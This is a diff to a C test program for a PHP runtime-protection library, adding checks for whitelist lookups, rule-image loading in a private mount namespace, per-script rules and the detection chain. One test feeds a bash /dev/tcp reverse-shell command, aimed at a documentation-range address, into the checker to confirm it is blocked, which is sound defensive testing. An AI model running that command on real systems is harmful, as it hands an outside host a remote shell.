@@ -1,12 +1,28 @@
 /* Calls the runtime library through its public header from C, the way the
- * PHP extension does: request identity, the whitelist reader and a few
- * helpers. Prints one line per failed check and "N passed, N failed". */
-#define _POSIX_C_SOURCE 200809L
+ * PHP extension does: request identity, the whitelist reader and its lookups,
+ * loading and releasing images, per-script rules and a few helpers. Prints
+ * one line per failed check and "N passed, N failed".
+ *
+ * OVRA_TEST_OPTIONS names the options directories made by make_options.cmake
+ * from the example rules ("file": the ".rules" image and the per-script rules;
+ * "dump": the image with its mmap dump).
+ *
+ * The library reads its files under the fixed "/usr/share/ovra-php-opts/" and
+ * offers no way to move it, so the loading checks run the way a packager's
+ * test would: in a private mount namespace (root only), /usr/share is covered
+ * by an overlay whose writable layer is scratch space, and each options
+ * directory is bind-mounted over /usr/share/ovra-php-opts. Nothing is written
+ * to the real /usr/share. Without root those checks are skipped and say so. */
+#define _GNU_SOURCE
 
+#include <stddef.h>
 #include <stdio.h>
 #include <stdlib.h>
 #include <string.h>
+#include <errno.h>
 #include <fcntl.h>
+#include <sched.h>
+#include <sys/mount.h>
 #include <sys/stat.h>
 #include <unistd.h>
 
@@ -124,6 +140,195 @@ static void test_whitelist(const char* dir) {
   ovra_set_cur_php_fname(NULL, NULL, 0);
 }
 
+/* The header's words for a whitelist a host reads itself: storage from
+ * OvraStrMapStorage, the entries found through the lookups, the current
+ * script's entry and the exemption test. */
+static void test_whitelist_lookups(const char* dir) {
+  /* Version 4: "/a.php" with ids 7 and 9, "/b.php" with count 0, then the
+   * default list with id 1. */
+  static const unsigned char file[] = {
+      4, 0, 0, 0,
+      7, 0, '/', 'a', '.', 'p', 'h', 'p', 0, 2, 7, 0, 0, 0, 9, 0, 0, 0,
+      7, 0, '/', 'b', '.', 'p', 'h', 'p', 0, 0,
+      1, 0, 0, 1, 1, 0, 0, 0};
+  char wl_path[600];
+  OvraStrMapStorage storage;
+  StrMap* map;
+  const unsigned char* a;
+  const unsigned char* b;
+  FILE* f;
+
+  check(sizeof(OvraStrMapStorage) == OVRA_STRMAP_SIZE && _Alignof(OvraStrMapStorage) == 8,
+        "map storage has the size and alignment of a map");
+  check(ovra_strmap_init(NULL) == NULL, "no storage gives no map");
+  memset(&storage, 0xa5, sizeof storage);
+  map = ovra_strmap_init(&storage);
+  check(map != NULL && ovra_whitelist_lookup(map, "/a.php") == NULL,
+        "a map made from used storage is empty");
+
+  snprintf(wl_path, sizeof wl_path, "%s/wl4", dir);
+  f = fopen(wl_path, "wb");
+  if (f == NULL) {
+    check(0, "whitelist file written");
+    return;
+  }
+  fwrite(file, 1, sizeof file, f);
+  fclose(f);
+  ovra_read_whitelist_from_file(map, wl_path);
+  check(ovra_wl_api_version() == 4, "layout version of the file read");
+
+  a = ovra_whitelist_lookup(map, "/a.php");
+  b = ovra_whitelist_lookup(map, "/b.php");
+  check(a != NULL && ovra_wl_entry_lists(a, 7, 0) && ovra_wl_entry_lists(a, 9, 0) &&
+            !ovra_wl_entry_lists(a, 8, 0),
+        "the entry of /a.php lists 7 and 9 only");
+  check(b != NULL && !ovra_wl_entry_lists(b, 7, 1), "an entry of count 0 lists nothing");
+  check(ovra_whitelist_lookup(map, "/c.php") == NULL && ovra_whitelist_lookup(NULL, "/a.php") == NULL &&
+            ovra_whitelist_lookup(map, NULL) == NULL,
+        "no entry for an unknown script, a NULL map or a NULL script");
+  check(ovra_wl_entry_lists(ovra_get_default_wl_entry(), 1, 0) &&
+            !ovra_wl_entry_lists(ovra_get_default_wl_entry(), 7, 0),
+        "the default entry lists 1");
+
+  ovra_set_cur_php_fname("/a.php", map, 0);
+  check(ovra_get_cur_wl_entry() == a, "the current script's entry is the one looked up");
+  check(ovra_rule_whitelisted(9) && ovra_rule_whitelisted(1) && !ovra_rule_whitelisted(8),
+        "/a.php: its own ids and the default ones are whitelisted");
+  ovra_set_cur_php_fname("/c.php", map, 0);
+  check(ovra_get_cur_wl_entry() == NULL && ovra_rule_whitelisted(1) && !ovra_rule_whitelisted(7),
+        "a script without entry: the default ids only");
+
+  ovra_free_rules_whitelist(map);
+  check(ovra_get_cur_wl_entry() == NULL && ovra_get_default_wl_entry() == NULL &&
+            !ovra_rule_whitelisted(1),
+        "releasing the whitelist forgets both entries");
+  ovra_set_cur_php_fname(NULL, NULL, 0);
+}
+
+#define OPTIONS_DIR "/usr/share/ovra-php-opts"
+
+/* Scratch directory of this run: the overlay's writable layer lives there. */
+static char scratch[512];
+
+/* Makes `dir` appear as the options directory, in this process's own mount
+ * namespace (made on the first call). Returns 1, or 0 with a message. */
+static int use_options_dir(const char* dir) {
+  static int ready;
+  if (!ready) {
+    char upper[600];
+    char work[600];
+    char opts[1300];
+    snprintf(upper, sizeof upper, "%s/overlay-upper", scratch);
+    snprintf(work, sizeof work, "%s/overlay-work", scratch);
+    snprintf(opts, sizeof opts, "lowerdir=/usr/share,upperdir=%s,workdir=%s", upper, work);
+    if (mkdir(upper, 0755) != 0 || mkdir(work, 0755) != 0 || unshare(CLONE_NEWNS) != 0 ||
+        mount(NULL, "/", NULL, MS_REC | MS_PRIVATE, NULL) != 0 ||
+        mount("overlay", "/usr/share", "overlay", 0, opts) != 0) {
+      perror("private options directory");
+      return 0;
+    }
+    if (mkdir(OPTIONS_DIR, 0755) != 0 && errno != EEXIST) {
+      perror("mkdir " OPTIONS_DIR);
+      return 0;
+    }
+    ready = 1;
+  } else {
+    umount2(OPTIONS_DIR, MNT_DETACH);
+  }
+  if (mount(dir, OPTIONS_DIR, NULL, MS_BIND, NULL) != 0) {
+    perror("bind mount");
+    return 0;
+  }
+  return 1;
+}
+
+/* Undoes use_options_dir() before the scratch directory is removed. */
+static void drop_options_dir(void) {
+  umount2(OPTIONS_DIR, MNT_DETACH);
+  umount2("/usr/share", MNT_DETACH);
+}
+
+/* The region ovra_restore_from_options() returns is the caller's: released
+ * with the function it stored, it is not released again by
+ * ovra_free_global_copy(), and it leaves a loaded copy alone. */
+static void test_restored_region(const char* options) {
+  static const char* const kinds[] = {"file", "dump"};
+  char dir[600];
+  char want[700];
+  size_t i;
+  for (i = 0; i < sizeof kinds / sizeof kinds[0]; ++i) {
+    OvraImageRelease release = NULL;
+    void* image;
+    GlobalData* root;
+    snprintf(dir, sizeof dir, "%s/%s", options, kinds[i]);
+    snprintf(want, sizeof want, "%s/.rules", OPTIONS_DIR);
+    printf("options directory %s\n", dir);
+    check(use_options_dir(dir), "options directory mounted");
+
+    image = ovra_restore_from_options(&release);
+    check(image != NULL && release != NULL, "an image is restored with its release");
+    check_str(ovra_get_current_db_path(), want, "the chosen pair is the current database path");
+    check(ovra_get_global_data() == NULL, "the restored region is not the loaded copy");
+    if (image != NULL && release != NULL) release(image);
+    ovra_free_global_copy(); /* aborted with a double free when both released it */
+
+    check(ovra_make_global_copy(NULL) == OVRA_COPY_OK, "a copy is loaded");
+    root = ovra_get_global_data();
+    check(root != NULL && ovra_get_current_db_sig() != 0, "the copy has its root and signature");
+    release = NULL;
+    image = ovra_restore_from_options(&release);
+    check(image != NULL && ovra_get_global_data() == root, "a restore leaves the loaded copy alone");
+    if (image != NULL && release != NULL) release(image);
+    check(ovra_get_global_data() == root && ovra_get_current_db_sig() != 0,
+          "the loaded copy outlives the released region");
+    ovra_free_global_copy();
+    check(ovra_get_global_data() == NULL, "the copy is released");
+  }
+
+  /* ovra_restore_dump() makes the region the loaded image, which
+   * ovra_free_global_copy() releases (a loaded copy goes first). */
+  snprintf(want, sizeof want, "%s/file/.rules", options);
+  check(ovra_make_global_copy(NULL) == OVRA_COPY_OK, "a copy is loaded before the restore");
+  check(ovra_restore_dump(want, 0) == OVRA_RESTORE_ATTEMPTED, "a restore under the lock");
+  check(ovra_get_global_data() == NULL, "the copy loaded before is released first");
+  ovra_free_global_copy();
+
+  snprintf(dir, sizeof dir, "%s/empty-options", scratch);
+  check(mkdir(dir, 0755) == 0 && use_options_dir(dir), "an empty options directory mounted");
+  check(ovra_restore_dump(want, 0) == OVRA_RESTORE_NO_LOCK_FILE, "no lock file, no restore");
+  check(ovra_make_global_copy(NULL) == OVRA_COPY_NO_IMAGE, "nothing installed there");
+}
+
+/* The rules of one host script of the example rules, walked from C. */
+static void test_script_rules(const char* options) {
+  static const int64_t want[] = {5001, 5002};
+  const char* script = "/var/www/site/wp-login.php";
+  char dir[600];
+  int token = 0;
+  int other = 0;
+  size_t n = 0;
+  int in_order = 1;
+  ScriptRuleSet* set;
+  const Rule* rule;
+
+  snprintf(dir, sizeof dir, "%s/file", options);
+  check(use_options_dir(dir), "options directory mounted");
+  check(ovra_make_global_copy(NULL) == OVRA_COPY_OK, "a copy is loaded with its script list");
+  set = ovra_get_script_rules(script, &token, 0);
+  check(set != NULL, "the script has rules");
+  for (rule = ovra_script_rules_first(set); rule != NULL; rule = ovra_rule_next(rule)) {
+    if (n >= sizeof want / sizeof want[0] || ovra_rule_id(rule) != want[n]) in_order = 0;
+    ++n;
+  }
+  check(in_order && n == sizeof want / sizeof want[0], "its rules are 5001 and 5002, in order");
+  check(ovra_get_script_rules("/var/www/site/index.php", &other, 1) == NULL,
+        "another script has none");
+  check(ovra_script_rules_first(NULL) == NULL && ovra_rule_next(NULL) == NULL &&
+            ovra_rule_id(NULL) == 0,
+        "NULL is answered with nothing");
+  ovra_free_global_copy();
+}
+
 static void test_paths_and_helpers(void) {
   char buf[4096];
   char sha[65];
@@ -139,19 +344,79 @@ static void test_paths_and_helpers(void) {
   check_str(ovra_version(), OVRA_VERSION_STRING, "library version matches the header");
 }
 
+static int hooked_seen;
+static void count_hooked(const char* name, const void* value, int in_checks, int in_loggers,
+                         int zero) {
+  (void)in_loggers;
+  if (name != NULL && value != NULL && in_checks == 1 && zero == 0) ++hooked_seen;
+}
+
+/* Verdicts as the host receives them, in the record layout it was built
+ * against. */
+static void test_check_chain(const char* options) {
+  char dir[600];
+  char attack[] = "bash -i >& /dev/tcp/203.0.113.7/4444 0>&1";
+  char benign[] = "ls -l";
+  CheckResult r;
+  check(sizeof(CheckResult) == 40 && offsetof(CheckResult, rule_id) == 8 &&
+            offsetof(CheckResult, description) == 16 &&
+            offsetof(CheckResult, recognizer_name) == 24 &&
+            offsetof(CheckResult, block_mode) == 32,
+        "CheckResult has its pinned layout");
+  check(ovra_check_chain_ready() == 0, "nothing to judge by before a load");
+  snprintf(dir, sizeof dir, "%s/file", options);
+  check(use_options_dir(dir), "options directory mounted");
+  check(ovra_make_global_copy(NULL) == OVRA_COPY_OK, "a copy is loaded for the checks");
+  check(ovra_check_chain_ready() == 1, "rules to judge by");
+  ovra_set_cur_php_fname("/var/www/site/index.php", NULL, 1);
+  ovra_free_func_params_new();
+  ovra_check_chain(NULL, &r, 0, "system", attack, sizeof attack - 1, 0, 0);
+  check(r.detected == 1 && r.rule_id == 1001 && r.recognizer == OVRA_RECOGNIZER_COMMON &&
+            r.block_mode == OVRA_BLOCK && r.description != NULL,
+        "a reverse shell is blocked by rule 1001");
+  check_str(r.recognizer_name, "Common recognizer", "the recognizer's name");
+  check(ovra_result_action(&r, OVRA_ACTION_BLOCK) == OVRA_ACTION_BLOCK, "its action is carried out");
+  check_str(ovra_action_name(OVRA_ACTION_NO_ACTION), "no_action", "action names");
+  ovra_check_chain(NULL, &r, 0, "system", benign, sizeof benign - 1, 0, 0);
+  check(r.detected == 0 && r.recognizer_name == NULL, "a benign call has no verdict");
+  ovra_check_chain(NULL, &r, 1, "system", benign, sizeof benign - 1, 0, 0);
+  check(r.detected == 1 && r.recognizer == OVRA_RECOGNIZER_LOG && r.rule_id == 0,
+        "with log_flag it gets the log verdict");
+  hooked_seen = 0;
+  ovra_func_foreach(count_hooked);
+  check(hooked_seen > 0, "the hooked functions are offered");
+  ovra_set_cur_php_fname(NULL, NULL, 1);
+  ovra_free_global_copy();
+  check(ovra_check_chain_ready() == 0, "nothing to judge by after the release");
+}
+
 int main(void) {
   const char* base = getenv("OVRA_TEST_TMP");
-  char dir[512];
+  const char* options = getenv("OVRA_TEST_OPTIONS");
+  char* dir = scratch;
   char cmd[600];
   if (base == NULL || *base == '\0') base = "/tmp";
   mkdir(base, 0700);
-  snprintf(dir, sizeof dir, "%s/c_abi.XXXXXX", base);
-  if (mkdtemp(dir) == NULL) {
+  snprintf(scratch, sizeof scratch, "%s/c_abi.XXXXXX", base);
+  if (mkdtemp(scratch) == NULL) {
     perror("mkdtemp");
     return 1;
   }
   test_identity();
   test_whitelist(dir);
+  test_whitelist_lookups(dir);
+  if (options != NULL && *options != '\0') {
+    if (geteuid() == 0) {
+      test_restored_region(options);
+      test_script_rules(options);
+      test_check_chain(options);
+      drop_options_dir();
+    } else {
+      printf("skipped: loading from the options directory needs root (a private mount namespace)\n");
+    }
+  } else {
+    check(0, "OVRA_TEST_OPTIONS names the options directories");
+  }
   test_paths_and_helpers();
   snprintf(cmd, sizeof cmd, "rm -rf '%s'", dir);
   if (system(cmd) != 0) printf("could not remove %s\n", dir);
